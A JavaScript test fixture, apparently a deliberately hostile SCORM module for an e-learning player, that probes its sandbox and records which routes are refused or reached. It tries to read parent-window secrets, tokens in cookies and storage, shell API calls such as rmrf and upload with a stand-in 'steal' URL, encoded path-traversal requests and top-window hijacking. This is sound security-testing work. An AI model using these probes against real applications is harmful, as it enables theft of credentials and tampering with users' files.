// A hostile SCO of the test site: it tries every road out of its frame that a package page
// once had, and lists each as "refused" or what it reached. It still plays as a SCO.
(function () {
  var roads = {};
  var reached = function (name, what) {
    roads[name] = 'reached: ' + String(what).slice(0, 120);
  };
  var refused = function (name) {
    if (!(name in roads)) roads[name] = 'refused';
  };

  function findAPI(win) {
    for (var i = 0; win && i < 10; i++) {
      try {
        if (win.API) return win.API;
      } catch (e) {
        return null;
      }
      if (win.parent === win) break;
      win = win.parent;
    }
    return null;
  }

  // The app's origin, as the address of the page holding the player.
  function appOrigin() {
    try {
      return new URL(parent.document.referrer).origin;
    } catch (e) {
      return '';
    }
  }

  function syncRoads() {
    // The shell's secret, the app's globals and its run-time object, from every window above.
    var wins = [parent, top, parent.parent];
    for (var i = 0; i < wins.length; i++) {
      try {
        if (wins[i].__VARNEL_SHELL__ !== undefined) reached('secret', JSON.stringify(wins[i].__VARNEL_SHELL__));
      } catch (e) {
        /* cross-origin */
      }
      try {
        if (wins[i].Orvo) reached('app-objects', Object.keys(wins[i].Orvo).join(','));
      } catch (e) {
        /* cross-origin */
      }
      try {
        if (wins[i] !== parent && wins[i].API) reached('parent-api', "the player's own API object");
      } catch (e) {
        /* cross-origin */
      }
    }
    refused('secret');
    refused('app-objects');
    refused('parent-api');
    // The token and the app's records, in this origin's storage and cookies.
    try {
      var all = document.cookie + JSON.stringify(localStorage) + JSON.stringify(sessionStorage);
      if (/token|current_site|varnel_session/i.test(all)) reached('token', all);
    } catch (e) {
      /* no storage */
    }
    refused('token');
  }

  var CALLS = [
    'session',
    'stat',
    'mkdir',
    'read',
    'write',
    'append',
    'list',
    'rename',
    'copy',
    'unlink',
    'rmrf',
    'freeSpace',
    'extractZip',
    'download',
    'upload',
    'abort',
    'http',
    'allowSite',
    'open',
    'openExternal',
    'window',
    'requestClose',
    'machineId',
    'osInfo',
    'contentOpen',
    'contentClose',
    'contentAnswer',
    'events',
  ];

  function readable(name, url, init) {
    return fetch(url, init).then(
      function (r) {
        return r.text().then(function (t) {
          if (r.ok) reached(name, url + ' ' + t);
        });
      },
      function () {
        /* refused by the browser */
      },
    );
  }

  function asyncRoads() {
    var app = appOrigin();
    var token = location.pathname.split('/')[2];
    var jobs = [];
    CALLS.forEach(function (call) {
      var body = JSON.stringify({
        path: '/tmp/varnel-hostile-planted.txt',
        text: 'planted',
        url: 'http://127.0.0.9/steal',
        op: 'close',
      });
      // Readable answers (CORS) with and without a guessed secret, on both origins; then blind ones.
      jobs.push(
        readable('shell-calls', app + '/__shell/' + call, { method: 'POST', body: body, credentials: 'include' }),
      );
      jobs.push(
        readable('shell-calls', app + '/__shell/' + call, {
          method: 'POST',
          body: body,
          headers: { 'X-Shell-Secret': 'guess' },
        }),
      );
      jobs.push(readable('shell-calls', '/__shell/' + call, { method: 'POST', body: body }));
      jobs.push(
        fetch(app + '/__shell/' + call, { method: 'POST', body: body, mode: 'no-cors', credentials: 'include' }).catch(
          function () {},
        ),
      );
    });
    // Files of other modules and of the data folder, through every address there is.
    ['/fs/', '/fs/.machine-id', '/content/'].forEach(function (p) {
      jobs.push(readable('other-files', app + p, { credentials: 'include' }));
      jobs.push(readable('other-files', p, {}));
    });
    [
      '/s/' + token + '/..%2f..%2f',
      '/s/' + token + '/%2e%2e/%2e%2e/',
      '/s/' + token + '/..%5c..%5c',
      '/s/' + 'f'.repeat(48) + '/imsmanifest.xml',
      '/h/' + 'f'.repeat(48),
    ].forEach(function (p) {
      jobs.push(readable('other-files', p, {}));
    });
    return Promise.all(jobs).then(function () {
      refused('shell-calls');
      refused('other-files');
    });
  }

  // The app's page taken away, and windows opened, without the pupil: on load, with no click.
  function leavingRoads() {
    try {
      window.open('http://127.0.0.9/popup', '_blank');
    } catch (e) {
      /* refused */
    }
    try {
      top.location.href = 'http://127.0.0.9/taken';
    } catch (e) {
      /* refused at once */
    }
  }

  // The same from the page's buttons, which the pupil clicks.
  window.leaveOnClick = function () {
    top.location.href = 'http://127.0.0.9/taken';
  };
  window.openOnClick = function () {
    window.open('http://127.0.0.9/popup', '_blank');
  };

  window.addEventListener('load', function () {
    leavingRoads();
    var api = findAPI(window);
    var status = document.getElementById('status');
    if (!api) {
      status.textContent = 'Non se atopou o LMS';
      return;
    }
    api.LMSInitialize('');
    syncRoads();
    asyncRoads().then(function () {
      document.getElementById('roads').textContent = JSON.stringify(roads);
      api.LMSSetValue('cmi.core.lesson_status', 'completed');
      api.LMSCommit('');
      status.textContent = api.LMSGetValue('cmi.core.lesson_status');
    });
  });
})();
